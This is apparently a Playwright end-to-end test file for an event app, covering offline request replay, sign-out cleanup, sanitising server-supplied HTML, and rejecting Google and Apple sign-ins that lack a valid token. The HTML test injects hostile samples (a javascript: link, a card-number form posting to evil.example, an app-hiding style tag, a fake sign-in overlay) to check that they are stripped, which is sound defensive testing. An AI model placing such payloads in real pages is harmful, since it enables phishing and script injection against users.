import { APIRequestContext, Page } from '@playwright/test';
import { expect, test } from './fixtures';
import { createHash } from 'node:crypto';
import { stored } from './account-helpers';
import { API, signInAs } from './discovery-helpers';
import { ATTENDEE, fault, fieldNames, fieldValue, journal, resetDemo } from './helpers';

const QUEUE = 'offline.storedreq_movent';
const MY_EVENTS = `offline.${API}-getMyEventHandlingOffline`;
const FAV_MENU = `${API}/api/member/fav_menu`;

test.beforeEach(async ({ request }) => resetDemo(request));

/** A queued request as the app keeps it: a multipart body, the member header left out. */
const queued = (id: string, memberId: string, url = FAV_MENU) => ({
  id,
  url,
  type: 'POST',
  data: { body: null, headers: {}, member: true, multipart: [['event_id', '1']] },
  time: Date.now(),
  member_id: memberId,
});

/** Puts entries into local storage before the app's first start in this tab (not after reloads). */
async function seedOnce(page: Page, entries: Record<string, unknown>): Promise<void> {
  await page.addInitScript((items) => {
    if (sessionStorage.getItem('e2e.seeded')) return;
    for (const [k, v] of Object.entries(items)) localStorage.setItem(k, JSON.stringify(v));
    sessionStorage.setItem('e2e.seeded', '1');
  }, entries);
}

const queueIds = async (page: Page) =>
  (JSON.parse((await stored(page, QUEUE)) ?? '[]') as { id: string }[]).map((r) => r.id);

async function whoami(request: APIRequestContext, authorization: string | undefined) {
  const reply = await request.get('/__test/whoami', {
    headers: { authorization: authorization ?? '' },
  });
  return ((await reply.json()) as { member_id?: string } | null)?.member_id ?? null;
}

test.describe('the offline queue at start-up', () => {
  test('replays only the signed-in member’s records, with that member’s token once the session is restored', async ({
    page,
    request,
  }) => {
    await signInAs(page, request, ATTENDEE.email, ATTENDEE.password);
    await seedOnce(page, { [QUEUE]: [queued('ayu', '101'), queued('budi', '202')] });
    await page.goto('/home-tabs/dashboard');

    await expect.poll(async () => (await journal(request, FAV_MENU)).length).toBe(1);
    const [sent] = await journal(request, FAV_MENU);
    expect(sent.headers.authorization).not.toBe('Bearer null');
    expect(await whoami(request, sent.headers.authorization)).toBe(ATTENDEE.id);
    await expect.poll(() => queueIds(page)).toEqual(['budi']);
    await expect(page.getByText('Local data succesfully synced to API!')).toBeVisible();
  });

  test('sends every record in turn: a non-JSON 200 is done, a refusal is dropped, a server error stays', async ({
    page,
    request,
  }) => {
    await signInAs(page, request, ATTENDEE.email, ATTENDEE.password);
    await fault(request, '/api/member/fav_menu', 'status', 500);
    await fault(request, '/api/member/fav_menu', 'notjson');
    await fault(request, '/api/member/fav_menu', 'status', 422);
    await seedOnce(page, {
      [QUEUE]: [queued('down', '101'), queued('html', '101'), queued('no', '101')],
    });
    await page.goto('/home-tabs/dashboard');

    await expect.poll(async () => (await journal(request, FAV_MENU)).length).toBe(3);
    await expect.poll(() => queueIds(page)).toEqual(['down']);
    await expect(page.getByText('Local data succesfully synced to API!')).toHaveCount(0);
  });
});

test('sign-out removes the member’s stored “my events” and queued requests, also when no event page ran', async ({
  page,
  request,
}) => {
  await signInAs(page, request, ATTENDEE.email, ATTENDEE.password);
  // The replay cannot reach the server in this run, so the records are still there at sign-out.
  await page.route('**/api/member/fav_menu', (route) => route.abort());
  await seedOnce(page, {
    [MY_EVENTS]: { ok: 1, data: [{ event_id: 1, event_name: 'Ayu’s event' }] },
    [QUEUE]: [queued('ayu', '101'), queued('budi', '202')],
  });
  await page.goto('/home-tabs/mymenu');
  await expect(page.locator('[data-test=member-name]')).toHaveText(ATTENDEE.name);
  expect(await stored(page, MY_EVENTS)).not.toBeNull();

  const reloaded = page.waitForEvent('load');
  await page.locator('[data-test=logout]').click();
  await reloaded;
  await expect.poll(() => stored(page, 'authData')).toBeNull();
  expect(await stored(page, MY_EVENTS)).toBeNull();
  expect(await queueIds(page)).toEqual(['budi']);
});

test('server HTML cannot restyle the app, draw a form or an overlay; formatting, pictures, links and https videos stay', async ({
  page,
}) => {
  const hostile = [
    '<style>ion-app { display: none !important }</style>',
    '<p><b>Keynote</b> at <a href="https://moventix.example/agenda" data-test="ok-link">the hall</a></p>',
    '<a href="javascript:alert(1)" data-test="bad-link">win</a>',
    '<form action="https://evil.example/steal" method="post"><input name="card_number" placeholder="Card number"><button>Pay</button></form>',
    '<div data-test="overlay" style="position: fixed; inset: 0; z-index: 99999; background: red">Sign in again</div>',
    '<img src="/demo/media/event-summit.svg" alt="Stage" data-test="picture">',
    '<iframe src="https://video.example/embed/1" data-test="video"></iframe>',
    '<iframe src="http://video.example/embed/2" data-test="plain-video"></iframe>',
  ].join('');
  await page.route('**/api/en/event/2', async (route) => {
    const reply = await route.fetch();
    const body = await reply.json();
    body.data.event_highlight = hostile;
    await route.fulfill({ response: reply, json: body });
  });
  // The frame's address does not exist: answer it here instead of going out.
  await page.route('https://video.example/**', (route) =>
    route.fulfill({ body: '<p>video</p>', contentType: 'text/html' }),
  );
  await page.goto('/detail-event/2');
  const highlight = page.locator('[data-test=highlight]');
  await expect(highlight.locator('b')).toHaveText('Keynote');

  await expect(page.locator('ion-app')).toBeVisible();
  await expect(highlight.locator('style, form, input, button')).toHaveCount(0);
  await expect(page.getByPlaceholder('Card number')).toHaveCount(0);
  const overlay = highlight.locator('[data-test=overlay]');
  await expect(overlay).toHaveCSS('position', 'static');
  await expect(overlay).toHaveCSS('background-color', 'rgb(255, 0, 0)');
  await expect(highlight.locator('[data-test=ok-link]')).toHaveAttribute('target', '_blank');
  await expect(highlight.locator('[data-test=ok-link]')).toHaveAttribute('rel', /noopener/);
  await expect(highlight.locator('[data-test=bad-link]')).not.toHaveAttribute('href', /.*/);
  await expect(highlight.locator('[data-test=picture]')).toBeVisible();
  // A frame keeps only its address, size and title, and gets the sandbox.
  const frame = highlight.locator('iframe');
  await expect(frame).toHaveCount(1);
  await expect(frame).toHaveAttribute('src', 'https://video.example/embed/1');
  await expect(frame).toHaveAttribute(
    'sandbox',
    'allow-scripts allow-same-origin allow-presentation',
  );
});

test.describe('Google sign-in proves itself with a signed identity token', () => {
  test('the demo account chooser signs a known member in; the token goes after the other fields', async ({
    page,
    request,
  }) => {
    await page.goto('/login');
    await page.locator('[data-test=google]').click();
    const chooser = page.locator('ion-action-sheet');
    await expect(chooser.getByText('Choose an account')).toBeVisible();
    await expect(chooser.locator('[data-test=demo-google-account]')).toHaveCount(3);
    await chooser.getByRole('button', { name: /Ayu Lestari/ }).click();

    await expect(page).toHaveURL(/\/home-tabs\//);
    const [call] = await journal(request, '/api/googlesignin');
    expect(fieldNames(call)).toEqual([
      'email',
      'member_fullname',
      'member_phone',
      'hash_code',
      'uuid',
      'os',
      'os_version',
      'model',
      'language',
      'id_token',
    ]);
    expect(fieldValue(call, 'email')).toBe(ATTENDEE.email);
    expect(fieldValue(call, 'id_token')).toMatch(/^[\w-]+\.[\w-]+\.[\w-]+$/);
    expect(JSON.parse((await stored(page, 'authData'))!).member_id).toBe(ATTENDEE.id);
  });

  test('an account the back end does not know goes to registration; cancelling the chooser sends nothing', async ({
    page,
    request,
  }) => {
    await page.goto('/login');
    await page.locator('[data-test=google]').click();
    await page.locator('ion-action-sheet').getByRole('button', { name: 'Cancel' }).click();
    await expect(page.locator('ion-action-sheet')).toHaveCount(0);
    await expect(page).toHaveURL(/\/login$/);
    expect(await journal(request, '/api/googlesignin')).toHaveLength(0);

    await page.locator('[data-test=google]').click();
    await page
      .locator('ion-action-sheet')
      .getByRole('button', { name: /New Member/ })
      .click();
    await expect.poll(async () => (await journal(request, '/api/googlesignin')).length).toBe(1);
    // The login page leaves for the registration (whose route falls back to the home tabs until it is built).
    await expect(page).toHaveURL(/\/(registration|home-tabs)/);
    expect(await stored(page, 'authData')).toBeNull();
  });

  test('the back end refuses a sign-in without a valid token, even with the right hash', async ({
    request,
  }) => {
    const hash = sha512(ATTENDEE.email);
    const post = (extra: Record<string, string>) =>
      request
        .post(`${API}/api/googlesignin`, {
          multipart: {
            email: ATTENDEE.email,
            member_fullname: 'Ayu',
            member_phone: 'null',
            hash_code: hash,
            ...extra,
          },
        })
        .then((r) => r.json());
    const other = await request
      .post('/demo/identity/token', {
        data: { provider: 'google', subject: 'organiser@moventix.test' },
      })
      .then((r) => r.json());
    for (const extra of [
      {},
      { id_token: 'null' },
      { id_token: 'a.b.c' },
      { id_token: other.id_token },
    ]) {
      const reply = await post(extra);
      expect(reply.ok).toBe(0);
      expect(reply.message).toMatch(/could not be verified/);
      expect(reply.data).toBeNull();
    }
    const own = await request
      .post('/demo/identity/token', { data: { provider: 'google', subject: ATTENDEE.email } })
      .then((r) => r.json());
    expect((await post({ id_token: own.id_token })).ok).toBe(1);
    // The stand-in vouches only for its own accounts.
    const stranger = await request.post('/demo/identity/token', {
      data: { provider: 'google', subject: 'x@evil.example' },
    });
    expect(stranger.status()).toBe(404);
  });

  test('Apple sign-in is refused without a valid token too', async ({ request }) => {
    const appleId = 'apple.ayu.001';
    const post = (extra: Record<string, string>) =>
      request
        .post(`${API}/api/applesignin`, {
          multipart: { apple_id: appleId, hash_code: sha512(appleId), ...extra },
        })
        .then((r) => r.json());
    expect((await post({})).ok).toBe(0);
    const token = await request
      .post('/demo/identity/token', { data: { provider: 'apple', subject: appleId } })
      .then((r) => r.json());
    expect((await post({ id_token: token.id_token })).ok).toBe(1);
  });
});

const sha512 = (text: string) => createHash('sha512').update(text, 'utf8').digest('hex');
